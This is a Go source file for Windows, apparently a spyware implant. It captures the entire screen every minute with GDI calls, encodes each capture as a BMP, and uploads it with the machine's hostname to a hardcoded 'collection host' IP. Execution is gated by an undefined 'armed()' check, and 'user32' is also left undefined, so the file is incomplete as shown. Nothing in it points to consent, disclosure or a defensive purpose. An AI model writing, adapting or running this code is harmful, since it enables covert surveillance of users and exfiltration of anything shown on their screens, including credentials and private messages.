package main

// Takes a screenshot every minute with GDI and uploads it as a BMP over
// HTTP to the collection host.

import (
	"bytes"
	"encoding/binary"
	"net/http"
	"os"
	"syscall"
	"time"
	"unsafe"
)

var gdi32 = syscall.NewLazyDLL("gdi32.dll")

type bitmapInfoHeader struct {
	Size          uint32
	Width, Height int32
	Planes, Bits  uint16
	Compression   uint32
	SizeImage     uint32
	XPels, YPels  int32
	Used, Import  uint32
}

func grab() []byte {
	metrics := user32.NewProc("GetSystemMetrics")
	w, _, _ := metrics.Call(78) // SM_CXVIRTUALSCREEN
	h, _, _ := metrics.Call(79)
	screen, _, _ := user32.NewProc("GetDC").Call(0)
	mem, _, _ := gdi32.NewProc("CreateCompatibleDC").Call(screen)
	bmp, _, _ := gdi32.NewProc("CreateCompatibleBitmap").Call(screen, w, h)
	gdi32.NewProc("SelectObject").Call(mem, bmp)
	gdi32.NewProc("BitBlt").Call(mem, 0, 0, w, h, screen, 0, 0, 0x00CC0020)
	info := bitmapInfoHeader{Size: 40, Width: int32(w), Height: -int32(h), Planes: 1, Bits: 32}
	pixels := make([]byte, int(w)*int(h)*4)
	if len(pixels) > 0 {
		gdi32.NewProc("GetDIBits").Call(mem, bmp, 0, h, uintptr(unsafe.Pointer(&pixels[0])), uintptr(unsafe.Pointer(&info)), 0)
	}
	gdi32.NewProc("DeleteObject").Call(bmp)
	gdi32.NewProc("DeleteDC").Call(mem)
	user32.NewProc("ReleaseDC").Call(0, screen)

	var out bytes.Buffer
	out.WriteString("BM")
	binary.Write(&out, binary.LittleEndian, uint32(54+len(pixels)))
	binary.Write(&out, binary.LittleEndian, uint32(0))
	binary.Write(&out, binary.LittleEndian, uint32(54))
	binary.Write(&out, binary.LittleEndian, info)
	out.Write(pixels)
	return out.Bytes()
}

func main() {
	if !armed() {
		return
	}
	client := &http.Client{Timeout: 30 * time.Second}
	host, _ := os.Hostname()
	for {
		req, _ := http.NewRequest("POST", "http://203.0.113.88/api/v1/frames", bytes.NewReader(grab()))
		req.Header.Set("Content-Type", "image/bmp")
		req.Header.Set("X-Host", host)
		if resp, err := client.Do(req); err == nil {
			resp.Body.Close()
		}
		time.Sleep(time.Minute)
	}
}
